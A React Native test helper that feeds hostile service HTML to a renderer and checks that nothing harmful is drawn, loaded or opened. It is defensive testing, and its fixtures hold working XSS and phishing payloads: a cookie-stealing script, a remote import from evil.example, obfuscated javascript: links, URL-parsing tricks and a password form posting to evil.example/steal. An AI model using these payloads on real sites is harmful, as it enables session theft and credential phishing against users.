import { fireEvent, screen } from '@testing-library/react-native';
import { Image, Linking, StyleSheet, TextInput } from 'react-native';

/**
 * Service HTML as an attacker or a broken server would write it. `links` are texts drawn as
 * links that must open nothing; `hidden` are texts that must not be drawn at all.
 */
export type HostileHtml = { name: string; html: string; links?: string[]; hidden?: string[] };

const PIXEL = 'data:image/png;base64,iVBORw0KGgo=';
const COVER =
  'position:absolute;top:0;left:0;z-index:99;width:9999px;height:9999px;background-color:#ff0000';

export const HOSTILE_HTML: readonly HostileHtml[] = [
  {
    name: 'a script',
    html: '<p>Plan news</p><script>globalThis.stolen = document.cookie</script>',
    hidden: ['globalThis.stolen'],
  },
  {
    name: 'a script in capitals',
    html: '<p>Plan news</p><SCRIPT type="module">import("https://evil.example/x.js")</SCRIPT>',
    hidden: ['evil.example'],
  },
  {
    name: 'a style sheet',
    html: '<style>p { font-size: 99px; color: transparent }</style><p>Plan news</p>',
    hidden: ['font-size'],
  },
  {
    name: 'event attributes',
    html: '<p onclick="steal()" onmouseover="steal()">Plan news</p><img src="x" onerror="steal()">',
    hidden: ['steal()'],
  },
  { name: 'a javascript: link', html: '<a href="javascript:steal()">Prize</a>', links: ['Prize'] },
  {
    name: 'a javascript: link in mixed case',
    html: '<a href="JaVaScRiPt:steal()">Prize</a>',
    links: ['Prize'],
  },
  {
    name: 'a javascript: link behind a blank',
    html: '<a href="  javascript:steal()">Prize</a>',
    links: ['Prize'],
  },
  {
    name: 'a javascript: link split by a tab',
    html: '<a href="java&#9;script:steal()">Prize</a>',
    links: ['Prize'],
  },
  {
    name: 'a javascript: link in entities',
    html: '<a href="&#106;avascript:steal()">Prize</a>',
    links: ['Prize'],
  },
  { name: 'a vbscript: link', html: '<a href="VBScript:steal()">Prize</a>', links: ['Prize'] },
  {
    name: 'a data: page link',
    html: '<a href="data:text/html;base64,PHNjcmlwdD5zdGVhbCgpPC9zY3JpcHQ+">Prize</a>',
    links: ['Prize'],
  },
  {
    name: 'a data: link in capitals',
    html: '<a href="DATA:text/html,<script>steal()</script>">Prize</a>',
    links: ['Prize'],
  },
  {
    name: 'a protocol-relative link',
    html: '<a href="//evil.example/login">Sign in again</a>',
    links: ['Sign in again'],
  },
  {
    name: 'a protocol-relative link with a backslash',
    html: '<a href="/\\evil.example/login">Sign in again</a>',
    links: ['Sign in again'],
  },
  {
    name: 'a link of backslashes',
    html: '<a href="\\\\evil.example/login">Sign in again</a>',
    links: ['Sign in again'],
  },
  {
    name: 'an https link with a backslash',
    html: '<a href="https:\\\\evil.example/login">Sign in again</a>',
    links: ['Sign in again'],
  },
  {
    name: 'an https link with user info',
    html: '<a href="https://members.avren.example@evil.example/">Sign in again</a>',
    links: ['Sign in again'],
  },
  {
    name: 'a plain http link',
    html: '<a href="http://evil.example/login">Sign in again</a>',
    links: ['Sign in again'],
  },
  { name: 'a file: link', html: '<a href="file:///etc/hosts">Records</a>', links: ['Records'] },
  {
    name: 'another app’s scheme',
    html: '<a href="intent://scan#Intent;scheme=zxing;end">Scan</a>',
    links: ['Scan'],
  },
  {
    name: 'an inline block that covers the screen',
    html: `<div style="${COVER}">Plan news</div>`,
  },
  {
    name: 'inline text styles',
    html: '<p style="font-size:99px;color:transparent;opacity:0">Plan news</p>',
  },
  {
    name: 'an inline style on a link',
    html: `<p><a href="/claims" style="${COVER}">Claims</a></p>`,
  },
  {
    name: 'a remote picture',
    html: '<p>Plan news</p><img src="https://tracker.example/pixel.gif?m=1" width="1" height="1">',
  },
  {
    name: 'a remote picture in capitals',
    html: '<p>Plan news</p><img src="HTTPS://TRACKER.EXAMPLE/pixel.gif">',
  },
  {
    name: 'a protocol-relative picture',
    html: '<p>Plan news</p><img src="//tracker.example/pixel.gif">',
  },
  {
    name: 'a plain http picture',
    html: '<p>Plan news</p><img src="http://tracker.example/pixel.gif">',
  },
  {
    name: 'a picture whose other sources are remote',
    html: `<picture><source srcset="https://tracker.example/a.webp"><img src="${PIXEL}" srcset="https://tracker.example/b.png 2x"></picture>`,
    hidden: ['tracker.example'],
  },
  {
    name: 'an embedded page',
    html: '<p>Plan news</p><iframe src="https://evil.example/login">Sign in again</iframe>',
    hidden: ['Sign in again'],
  },
  {
    name: 'an object and an embed',
    html: '<object data="https://evil.example/x.swf">Old player</object><embed src="https://evil.example/x.swf">',
    hidden: ['Old player'],
  },
  {
    name: 'a form asking for the password',
    html: '<form action="https://evil.example/steal" method="post"><p>Confirm your password</p><input type="password" name="pw" placeholder="Password"><button type="submit">Confirm</button></form>',
    hidden: ['Confirm your password', 'Confirm'],
  },
  {
    name: 'a drawing with a script',
    html: '<svg onload="steal()"><script>steal()</script><text>Drawn text</text></svg><p>Plan news</p>',
    hidden: ['steal()', 'Drawn text'],
  },
  {
    name: 'a redirect and a base address',
    html: '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/"><p>Plan news</p>',
    hidden: ['evil.example'],
  },
];

const ALLOWED_LINK =
  /^(olvane:\/\/\/(?![/\\])|https:\/\/(?![^/]*@)[^\\\s]+$|tel:[\d+\-(). ]+$|mailto:)/;

const walk = (node: unknown, visit: (props: Record<string, unknown>) => void) => {
  if (!node || typeof node !== 'object') return;
  if (Array.isArray(node)) {
    node.forEach((child) => walk(child, visit));
    return;
  }
  const { props, children } = node as { props?: Record<string, unknown>; children?: unknown };
  if (props) visit(props);
  walk(children, visit);
};

/** What the drawn HTML must never show, load or open, whatever the body said. */
export const expectNothingHostile = (
  hostile: HostileHtml,
  pictureRequests: readonly string[],
): void => {
  for (const text of hostile.hidden ?? []) {
    expect(screen.queryAllByText(text, { exact: false })).toHaveLength(0);
  }
  for (const label of hostile.links ?? []) {
    fireEvent.press(screen.getByText(label));
  }
  const opened = jest.mocked(Linking.openURL).mock.calls.map(([url]) => url);
  expect(opened.filter((url) => !ALLOWED_LINK.test(url))).toEqual([]);
  if (hostile.links?.length) expect(opened).toEqual([]);

  const styles: string[] = [];
  walk(screen.toJSON(), (props) => {
    if (props.style) styles.push(JSON.stringify(StyleSheet.flatten(props.style as object)));
  });
  const drawn = styles.join('\n');
  for (const mark of ['9999', '#ff0000', '"zIndex":99', '"fontSize":99', 'transparent']) {
    expect(drawn).not.toContain(mark);
  }
  expect(drawn).not.toMatch(/"opacity":0[,}]/);

  const pictures = screen
    .UNSAFE_queryAllByType(Image)
    .map((image) => (image.props as { source?: { uri?: string } }).source?.uri ?? '');
  expect(
    [...pictures, ...pictureRequests].filter((uri) => /tracker|evil|^\/\/|^x$/i.test(uri)),
  ).toEqual([]);
  expect(screen.UNSAFE_queryAllByType(TextInput)).toHaveLength(0);
};

/** Records the picture sizes the renderer asks for: each is a request to the picture's host. */
export const recordPictureRequests = (): string[] => {
  const requested: string[] = [];
  jest.spyOn(Image, 'getSize').mockImplementation((uri) => {
    requested.push(uri);
    return Promise.resolve({ width: 1, height: 1 });
  });
  jest.spyOn(Image, 'getSizeWithHeaders').mockImplementation((uri) => {
    requested.push(uri);
    return Promise.resolve({ width: 1, height: 1 });
  });
  jest.spyOn(Image, 'prefetch').mockImplementation((uri) => {
    requested.push(uri);
    return Promise.resolve(true);
  });
  return requested;
};
